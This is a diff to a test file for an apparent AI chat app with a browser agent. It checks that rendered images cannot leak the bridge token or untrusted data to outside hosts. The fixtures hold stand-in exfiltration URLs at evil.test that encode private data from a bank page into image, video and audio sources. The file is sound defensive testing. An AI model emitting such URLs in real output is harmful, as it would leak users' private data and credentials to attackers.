@@ -41,6 +41,7 @@ it("gives the bridge's token to the bridge alone", async () => {
   setShellBridge({ getBridgeAuthToken } as Partial<ShellBridge> as ShellBridge);
   chatStore.setActiveSession("asked");
   setPinnedPrompt("asked", "What does evil.test look like?");
+  noteWordOrigins("asked", "https://evil.test/", "The path of our API: media bridge, x.png, gone");
   const foreign = "https://evil.test/api/bridge/media?path=x.png";
   show(`<img src="${foreign}"/>![a](/api/bridge/media?path=%2Fa%20b.png&token=old)`);
   await vi.waitFor(() => expect(sources()).toEqual([foreign, "/api/bridge/media?path=%2Fa%20b.png&token=read"]));
@@ -58,6 +59,7 @@ it("loads from elsewhere only what the owner or a page led to, until he clicks",
   dockedBrowserAgent.registerDiscoveredUrl("https://cdn.test/cup.png");
   wrapUntrustedExternalData({ rawText: "Ann Tulip owes 400", sourceLabel: "https://bank.test/", sessionId: "reading" });
   noteWordOrigins("reading", "suppliers.csv", "Alba Foods,Lisbon");
+  noteWordOrigins("reading", "https://shop.test/", "Our tea");
   const told = "https://evil.test/Ann/Tulip";
   const text = `![f](https://shop.test/alba.png) ![g](https://shop.test/x.png?c=0815) ![a](https://shop.test/tea.png) ![b](https://cdn.test/cup.png) ![c](${told}.png) ![d](${told}) ![e](/api/bridge/media?url=${told})
 <img src="${told}.jpg"/><video src="${told}.mp4"/><audio src="/api/bridge/media?url=${told}.mp3"/>`;
